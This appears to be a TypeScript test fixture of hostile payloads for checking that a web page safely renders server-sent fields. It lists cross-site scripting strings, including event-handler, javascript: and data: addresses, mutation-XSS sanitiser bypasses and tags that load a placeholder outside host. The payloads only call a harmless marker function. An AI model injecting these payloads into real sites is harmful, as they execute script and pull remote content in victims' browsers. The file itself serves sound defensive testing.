// Hostile payloads for every field the server sends. `ID` becomes the field's tag (so a payload that runs
// names its field) and `EVIL` an outside host that the page must never load or navigate to. A payload that
// runs calls `__hit(tag)`.

export interface Payload {
  name: string;
  value: string;
  /** Payloads that only mean something where markup is rendered (a text field shows them as they are). */
  markupOnly?: boolean;
  /** Payloads that only mean something where no markup may be parsed. */
  textOnly?: boolean;
}

export const PAYLOADS: Payload[] = [
  { name: 'image with error handler', value: `Rooster <img src=x onerror="__hit('ID')">` },
  { name: 'svg with load handler', value: `<svg onload="__hit('ID')"><circle r="4"/></svg>` },
  { name: 'script element', value: `<script>__hit('ID')</script>Dienst` },
  { name: 'breaking out of an attribute', value: `"><img src=x onerror=__hit('ID')>` },
  { name: 'breaking out of a quoted attribute', value: `' autofocus onfocus='__hit("ID")' x='` },
  { name: 'javascript address', value: `javascript:__hit('ID')` },
  { name: 'data address', value: `data:text/html,<script>parent.__hit('ID')</script>` },
  { name: 'link with javascript address', value: `<a href="javascript:__hit('ID')">Open</a>` },
  {
    name: 'link with data address',
    value: `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19oaXQoKTwvc2NyaXB0Pg==">Open</a>`,
  },
  {
    name: 'image map link',
    value: `<img usemap="#mID" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="50" height="50"><map name="mID"><area shape="rect" coords="0,0,50,50" href="EVIL/area-ID"></map>`,
    markupOnly: true,
  },
  {
    name: 'svg link',
    value: `<svg width="60" height="20"><a xlink:href="EVIL/svg-ID" href="EVIL/svg2-ID"><text x="0" y="15">Open</text></a></svg>`,
    markupOnly: true,
  },
  {
    name: 'svg link with javascript address',
    value: `<svg><a xlink:href="javascript:__hit('ID')"><text y="15">x</text></a></svg>`,
  },
  // Server markup may show pictures (from any host): a remote image only tells where markup is parsed.
  { name: 'remote image', value: `<img src="EVIL/img-ID.png">`, textOnly: true },
  { name: 'style that imports', value: `<style>@import url("EVIL/css-ID");</style>Dienst` },
  { name: 'inline style that loads', value: `<div style="background:url('EVIL/bg-ID')">Dienst</div>` },
  { name: 'stylesheet link', value: `<link rel="stylesheet" href="EVIL/link-ID.css">` },
  { name: 'base address', value: `<base href="EVIL/base-ID/">Dienst` },
  { name: 'meta refresh', value: `<meta http-equiv="refresh" content="0;url=EVIL/meta-ID">` },
  { name: 'form', value: `<form action="EVIL/form-ID"><input name="q"><button>Verstuur</button></form>` },
  {
    name: 'frame',
    value: `<iframe src="javascript:parent.__hit('ID')"></iframe><iframe src="EVIL/frame-ID"></iframe>`,
  },
  { name: 'object and embed', value: `<object data="EVIL/object-ID"></object><embed src="EVIL/embed-ID">` },
  {
    name: 'mutation: noscript title',
    value: `<noscript><p title="</noscript><img src=x onerror=__hit('ID')>">`,
  },
  {
    name: 'mutation: svg style',
    value: `<svg></p><style><a id="</style><img src=1 onerror=__hit('ID')>">`,
  },
  {
    name: 'mutation: math table',
    value: `<math><mtext><table><mglyph><style><img src=x onerror=__hit('ID')>`,
  },
  { name: 'template', value: `<template><img src=x onerror=__hit('ID')></template>Dienst` },
];

/** The payload for one field: its tag in place of ID, the outside host in place of EVIL. */
export function payloadFor(p: Payload, tag: string, evilHost: string): string {
  return p.value.replaceAll('ID', tag).replaceAll('EVIL', evilHost);
}
